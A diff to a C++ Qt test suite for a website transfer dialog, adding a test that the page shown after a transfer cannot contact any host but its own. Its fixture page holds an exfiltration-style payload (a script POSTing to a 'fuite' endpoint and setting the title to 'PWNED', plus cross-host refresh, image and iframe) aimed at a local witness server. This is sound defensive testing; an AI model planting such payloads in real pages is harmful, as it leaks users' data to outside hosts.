@@ -1,11 +1,13 @@
 // Mirror runs through the window against a real pyftpdlib server.
 #include "tests/support/Ecran.h"
+#include "tests/support/ServeurTemoin.h"
 #include "tests/support/TestSupport.h"
 #include "tests/web/PairFTP.h"
 #include "core/Disque.h"
 #include "core/modele/ClassApplication.h"
 #include "core/modele/ClassTable.h"
 #include "platform/Twips.h"
+#include "platform/navigateur/Navigateur.h"
 #include "web/transfert/frmTransfertInternet.h"
 
 #include <QCheckBox>
@@ -14,6 +16,9 @@
 #include <QDir>
 #include <QFile>
 #include <QListWidget>
+#include <QProcess>
+#include <QRegularExpression>
+#include <QTemporaryDir>
 #include <QPushButton>
 #include <QTcpServer>
 #include <QTimer>
@@ -102,6 +107,73 @@ TEST_F(TransfertInternet, SendsTheSiteThenOnlyWhatChanged) {
     EXPECT_EQ(journal.size(), 1);
     EXPECT_TRUE(journal.value(0).startsWith("\\pages\\b.htm: ")) << journal.join('|').toStdString();
     EXPECT_EQ(Lit(pair.Racine() + "/pages/b.htm"), "CONTENU pages/b.htm");
+}
+
+// The page to run after a transfer, whose server answers with a page that calls another
+// host (a script, a picture, a frame, a refresh): the page shows, and nothing but its own
+// server is asked.
+TEST_F(TransfertInternet, ThePageAfterTheTransferReachesNoOtherHost) {
+    ServeurTemoin temoin;
+    ASSERT_TRUE(temoin.Erreur().isEmpty()) << temoin.Erreur().toStdString();
+    const QString a = temoin.Adresse();
+    QTemporaryDir racine;
+    Ecrit(racine.path() + "/maj.htm",
+          ("<html><head><title>Mise a jour faite</title><meta http-equiv='refresh' content='0;url=" + a +
+           "suite.htm'></head><body><script>fetch('" + a + "fuite',{method:'POST',mode:'no-cors',body:'x'});"
+           "document.title='PWNED';</script><img src='" + a + "image.png'><iframe src='" + a +
+           "cadre.htm'></iframe><img src='logo.png'></body></html>")
+              .toUtf8());
+    QProcess serveur;
+    serveur.setProcessChannelMode(QProcess::MergedChannels);
+    serveur.start("/usr/bin/python3", {"-u", "-m", "http.server", "--bind", "127.0.0.1", "--directory", racine.path(), "0"});
+    ASSERT_TRUE(serveur.waitForStarted(10000)) << "python3 is missing (package python3)";
+    QString sortie;
+    static const QRegularExpression port("port (\\d+)");
+    for (int i = 0; i < 200 && !port.match(sortie).hasMatch(); ++i) {
+        serveur.waitForReadyRead(100);
+        sortie += QString::fromLatin1(serveur.readAll());
+    }
+    ASSERT_TRUE(port.match(sortie).hasMatch()) << sortie.toStdString();
+    const QString page = "http://127.0.0.1:" + port.match(sortie).captured(1) + "/maj.htm";
+    appli->PathPhpApresTransfert = page;
+    QString titre;
+    bool montree = false, liste_cachee = false;
+    {
+        frmTransfertInternet f;
+        f.Initialisation("SiteInternet", "NORMAL");
+        EXPECT_TRUE(f.CheckMajBD->isChecked());
+        QTimer::singleShot(0, &f, [&] {
+            // The files' log shown as the user shows it: the page takes its place.
+            Ecran::Clique(f.DetailsFichiers);
+            Ecran::Clique(f.Transferer);
+            // Once the page has loaded, given a moment to do what it would, then "Quitter".
+            QTimer* attente = new QTimer(&f);
+            QObject::connect(attente, &QTimer::timeout, &f, [&, attente] {
+                if (!f.WebBrowser1 || f.WebBrowser1->Titre().isEmpty() || f.WebBrowser1->Titre().startsWith("127.0.0.1") ||
+                    !f.Quitter->isEnabled() || f.Session.Internet.StillExecuting())
+                    return;
+                attente->stop();
+                montree = f.WebBrowser1->isVisible();
+                liste_cachee = !f.ListCmdesExecute->isVisible();
+                QTimer::singleShot(1500, &f, [&] {
+                    titre = f.WebBrowser1->Titre();
+                    Ecran::Clique(f.Quitter);
+                });
+            });
+            attente->start(50);
+        });
+        QTimer::singleShot(30000, &f, [&] { f.accept(); });
+        f.exec();
+    }
+    EXPECT_TRUE(liste_cachee);
+    EXPECT_TRUE(montree);
+    EXPECT_EQ(titre, "Mise a jour faite");
+    EXPECT_EQ(temoin.Requetes(), QStringList());
+    serveur.waitForReadyRead(300);
+    sortie += QString::fromLatin1(serveur.readAll());
+    EXPECT_TRUE(sortie.contains("\"GET /maj.htm")) << sortie.toStdString();
+    serveur.kill();
+    serveur.waitForFinished(5000);
 }
 
 TEST_F(TransfertInternet, AFolderTheServerRefusesSendsNothingElsewhere) {
